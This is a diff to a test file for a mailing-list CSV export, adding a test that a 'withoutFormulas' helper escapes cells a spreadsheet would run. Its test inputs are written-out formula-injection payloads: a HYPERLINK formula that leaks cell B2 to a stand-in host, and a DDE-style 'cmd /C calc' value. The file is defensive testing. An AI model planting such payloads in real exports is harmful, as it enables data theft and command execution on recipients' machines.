@@ -10,6 +10,7 @@ import type { MailingList } from '#shared/mailingLists.ts'
 import { exportFileName, filenameFromDisposition } from './exportFileName.ts'
 import { createMailingListsService } from './mailingListsCore.ts'
 import { listSignupNotice } from './mailingListsListeners.ts'
+import { withoutFormulas } from './withoutFormulas.ts'
 
 const MARCH_5 = new Date(2026, 2, 5, 12).getTime()
 
@@ -133,6 +134,21 @@ test.each([
   [null, 'list-subscribers-personal-data-2026-03-05.csv'],
 ])('the suggested name %s gives %s', (header, name) => {
   expect(exportFileName(filenameFromDisposition(header), '!!', '2026-03-05')).toBe(name)
+})
+
+test('a name that a spreadsheet would run is exported as text, and nothing else changes', () => {
+  const rows = [
+    ['name,phone,note', 'name,phone,note'],
+    ['=HYPERLINK("x"),+15035550111,-1', '\'=HYPERLINK("x"),+15035550111,-1'],
+    [
+      '"=HYPERLINK(""https://x/?""&B2,""News"")",+1 (503) 555-0111,',
+      '"\'=HYPERLINK(""https://x/?""&B2,""News"")",+1 (503) 555-0111,',
+    ],
+    ['"Zoë ""=1"", Anne-Marie",a=b@c.d,@SUM(A1)', '"Zoë ""=1"", Anne-Marie",a=b@c.d,\'@SUM(A1)'],
+    ['-2+3+cmd|\' /C calc\'!A0,,"line\n=1"', "'-2+3+cmd|' /C calc'!A0,,\"line\n=1\""],
+  ]
+  const [given, expected] = [0, 1].map((side) => `\uFEFF${rows.map((row) => row[side]).join('\r\n')}`)
+  expect(withoutFormulas(Buffer.from(given ?? '')).toString()).toBe(expected)
 })
 
 test('a sign-up is told of only if both the frame and the list ask for each one', () => {
